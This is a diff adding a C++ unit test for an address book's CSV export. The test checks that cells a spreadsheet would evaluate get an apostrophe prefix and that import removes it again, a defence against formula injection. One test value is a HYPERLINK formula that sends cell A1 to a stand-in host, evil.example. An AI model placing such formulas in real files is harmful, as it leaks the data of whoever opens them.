@@ -305,3 +305,40 @@ TEST(CsvImport, FilesAreUtf16WithAMarkElseUtf8WhenValidElseWindows1252AndAddToTh
 }
 
 } // namespace
+
+namespace {
+
+// A contact received by mail must not become a formula when the export is opened in a spreadsheet.
+TEST(CsvExport, CellsASpreadsheetWouldEvaluateGetAnApostropheThatImportTakesOff) {
+    const struct {
+        QString value;
+        QString cell; // as written, between the quotes
+    } rows[] = {
+        {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")",
+         "'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")"},
+        {"+44 20 7946 0000", "'+44 20 7946 0000"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"'=1", "''=1"}, // an apostrophe of its own comes back too
+        {"'plain", "'plain"},
+        {"a=b", "a=b"},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.value.toStdString());
+        AddressStore store;
+        AddressFields f;
+        f.texts[AddressFields::LastName] = row.value;
+        f.texts[AddressFields::Notes] = row.value;
+        store.Insert(std::make_unique<CAddress>(f));
+        const QByteArray bytes = AddressesToCsv(store);
+        EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF")) << "spreadsheets read UTF-8 by its mark";
+        EXPECT_TRUE(QString::fromUtf8(bytes).contains(",\"" + row.cell + "\",")) << bytes.toStdString();
+        AddressStore back;
+        ASSERT_EQ(AddressesFromCsv(back, QString::fromUtf8(bytes)), 1);
+        EXPECT_EQ(back.AddressAt(0)->Text(AddressFields::LastName), row.value);
+    }
+}
+
+} // namespace
